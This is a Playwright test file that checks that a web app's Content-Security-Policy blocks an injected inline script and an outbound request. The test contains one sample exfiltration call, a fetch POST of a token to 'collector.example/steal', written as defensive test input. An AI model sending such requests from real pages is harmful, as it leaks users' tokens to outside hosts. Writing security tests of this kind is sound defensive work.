// The page's Content-Security-Policy is in force in the built app: a script that was not shipped
// with it does not run, and nothing is sent to a host the build does not talk to. (Every other test
// fails on a console error, so a screen that needs more than the policy allows fails there.)

import { expect, test } from './support';

test('a script or a request the app did not ship is refused by the page itself', async ({
  page,
  pageErrors,
}) => {
  const violations: string[] = [];
  await page.exposeFunction('reportViolation', (v: string) => violations.push(v));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as unknown as { reportViolation: (v: string) => void }).reportViolation(e.effectiveDirective),
    );
  });
  await page.goto('/');
  await expect(page.getByLabel('Email hoặc tên đăng nhập')).toBeVisible();

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { injected?: boolean };
    const script = document.createElement('script');
    script.textContent = 'window.injected = true;';
    document.body.append(script);
    const sent = await fetch('https://collector.example/steal', { method: 'POST', body: 'token' }).then(
      () => 'sent',
      () => 'refused',
    );
    return { ran: w.injected === true, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: 'refused' });
  await expect.poll(() => [...new Set(violations)].sort()).toEqual(['connect-src', 'script-src-elem']);
  // The browser reports both refusals as console errors: they are this test's point, not faults.
  const refusals = pageErrors.filter((e) => /Content Security Policy/.test(e));
  expect(refusals.length).toBeGreaterThanOrEqual(2);
  pageErrors.splice(0, pageErrors.length, ...pageErrors.filter((e) => !/Content Security Policy/.test(e)));
});
